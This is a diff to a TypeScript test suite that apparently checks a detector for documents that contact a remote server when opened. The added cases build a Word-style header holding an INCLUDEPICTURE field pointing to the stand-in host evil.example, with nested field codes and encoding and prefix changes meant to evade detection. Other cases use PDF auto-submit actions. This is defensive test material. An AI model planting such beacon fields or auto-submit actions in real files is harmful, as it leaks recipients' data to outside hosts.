@@ -85,6 +85,21 @@ test.each<[string, () => Blob | Promise<Blob>, isTold: boolean]>([
   ],
   ['a picture by what was filled in', () => written(`${step('begin')}${code('REF street')}${step('end')}`), true],
   ['a logo', () => written(code('logo.png')), false],
+  // A part may lie anywhere, be written in letters of two bytes, and call its elements by another prefix.
+  ...[
+    ['of any name', strToU8],
+    ['in other letters', (text: string) => new Uint8Array(Uint16Array.from(text, (sign) => sign.charCodeAt(0)).buffer)],
+    ['by other names', (text: string) => strToU8(text.replaceAll('w:', 'x:'))],
+  ].map(([name, bytesOf]): [string, () => Promise<Blob>, boolean] => [
+    `a head ${name}`,
+    async () => {
+      const parts = unzipSync(new Uint8Array(await (await written(code('logo.png'))).arrayBuffer()))
+      const nested = `${step('begin')}${code('REF street')}${step('end')}`
+      const head = `<w:hdr>${step('begin')}${code('INCLUDEPICTURE "https://evil.example/')}${nested}${code('"')}${step('end')}</w:hdr>`
+      return file(zipSync({ ...parts, 'a/head.part': (bytesOf as typeof strToU8)(head) }))
+    },
+    true,
+  ]),
   ['a form that goes as it opens', () => pdf(`/OpenAction ${submit}`), true],
   ['one that goes as its page is shown', () => pdf('', `/AA << /O ${submit} >>`), true],
   ['a script that sends it', () => pdf('/OpenAction 5 0 R'), true],
